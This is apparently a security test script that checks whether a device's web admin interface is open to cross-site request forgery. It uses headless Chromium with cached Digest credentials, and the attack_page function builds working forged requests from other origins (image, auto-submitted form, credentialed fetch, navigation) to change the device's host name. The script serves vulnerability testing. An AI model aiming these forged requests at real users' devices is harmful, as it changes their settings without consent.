#!/usr/bin/python3
"""A page of another origin tries to change a setting of the unit while the user is
logged in to it, in headless Chromium: the browser first logs in to the unit (its
Digest challenge answered once, so that the credentials are cached), then pages
served here on another port of 127.0.0.1 and on a localhost origin ask the unit's
setter for a new host name by an image, a form posted by the top-level page, fetch
with the credentials included, and a top-level navigation. Last, the unit's own page
changes the name with the cached credentials. Prints one JSON object with what each
attempt saw; exits non-zero when a step fails."""

import base64
import http.server
import re
import urllib.request
import os
import sys
import threading
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "support"))
import devtools_session  # noqa: E402


def attack_page(kind, unit, name):
    """The page of another origin; it sets the title to "done" once its request went."""
    setter = f"{unit}/set_sys"
    if kind == "img":
        return (f'<img src="{setter}?hostname={name}" onload="document.title=\'done\'"'
                ' onerror="document.title=\'done\'">')
    if kind == "fetch":
        return ("<script>Promise.allSettled(["
                f"fetch('{setter}?hostname={name}', {{credentials: 'include', mode: 'no-cors'}}),"
                f"fetch('{setter}', {{method: 'POST', credentials: 'include', mode: 'no-cors',"
                f" body: new URLSearchParams({{hostname: '{name}-post'}})}})"
                "]).then(() => { document.title = 'done'; });</script>")
    if kind == "form":
        return (f'<form method="post" action="{setter}"><input name="hostname" value="{name}"></form>'
                "<script>document.forms[0].submit();</script>")
    return f"<script>location = '{setter}?hostname={name}';</script>"


class pages(http.server.BaseHTTPRequestHandler):
    unit = ""

    def do_GET(self):
        kind, _, name = self.path.lstrip("/").partition("/")
        body = ("<!DOCTYPE html><html><body>" + attack_page(kind, self.unit, name) + "</body></html>").encode()
        self.send_response(200)
        self.send_header("Content-Type", "text/html")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    def log_message(self, *args):
        pass


def wait_quietly(dt, expression, timeout=60):
    """As wait_for, also while the page is being replaced (its context gone for a moment)."""
    end = time.time() + timeout
    while time.time() < end:
        try:
            if dt.evaluate(expression):
                return
        except RuntimeError:
            pass
        dt.pump(0.1)
    raise RuntimeError("timed out waiting for " + expression)


def settle(dt, kind, unit):
    """Waits until the attempt's request was answered: the page's own mark, or the tab
    showing the unit's reply."""
    if kind in ("img", "fetch"):
        wait_quietly(dt, "document.title === 'done'")
        return None
    wait_quietly(dt, f"location.href.startsWith('{unit}/set_sys') && document.readyState === 'complete'")
    return dt.evaluate("document.body ? document.body.innerText : ''")


def stored_host_name(args):
    """The host name the unit holds now, read outside the browser."""
    token = base64.b64encode(f"{args.user}:{args.password}".encode()).decode()
    request = urllib.request.Request(args.unit + "/get_sys", headers={"Authorization": "Basic " + token})
    with urllib.request.urlopen(request, timeout=10) as reply:
        found = re.search(r"<hostname>([^<]*)</hostname>", reply.read().decode(errors="replace"))
    return found.group(1) if found else None


def main():
    parser = devtools_session.session_arguments()
    parser.add_argument("--unit", default="http://127.0.0.1")
    args = parser.parse_args()

    pages.unit = args.unit
    server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), pages)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    port = server.server_address[1]

    def steps(dt, seen):
        seen["attempts"] = []
        dt.send("Page.enable")
        dt.send("Runtime.enable")
        # The login: the unit's challenge answered once; from then on the browser
        # answers from its cache, as after a user typed the password.
        dt.send("Fetch.enable", {"handleAuthRequests": True, "patterns": [{"urlPattern": "*"}]})
        dt.send("Page.navigate", {"url": args.unit + "/get_sys"})
        wait_quietly(dt, "location.href.endsWith('/get_sys') && document.readyState === 'complete' &&"
                         " document.documentElement.outerHTML.includes('hostname')")
        dt.send("Fetch.disable")
        seen["logins"] = len(dt.auth_schemes)
        for origin in (f"http://127.0.0.1:{port}", f"http://localhost:{port}"):
            for kind in ("img", "form", "fetch", "navigate"):
                name = f"{kind}-{'localhost' if 'localhost' in origin else 'port'}"
                dt.send("Page.navigate", {"url": f"{origin}/{kind}/{name}"})
                shown = settle(dt, kind, args.unit)
                seen["attempts"].append({"origin": origin, "kind": kind, "name": name, "shown": shown})
        seen["after_attempts"] = stored_host_name(args)
        # The unit's own page, with the cached credentials alone.
        dt.send("Page.navigate", {"url": args.unit + "/indexE.html"})
        wait_quietly(dt, "location.href.endsWith('/indexE.html') && document.readyState === 'complete'")
        seen["own_page"] = dt.evaluate(
            "fetch('/set_sys?hostname=own-page', {credentials: 'include'}).then(r => r.status + ' ' + r.statusText)"
            ".then(s => s, e => String(e))")
        seen["own_page_post"] = dt.evaluate(
            "fetch('/set_sys', {method: 'POST', credentials: 'include', body: new URLSearchParams({hostname:"
            " 'own-post'})}).then(r => r.text())")

    try:
        return devtools_session.run(args, steps, indent=1)
    finally:
        server.shutdown()


if __name__ == "__main__":
    sys.exit(main())
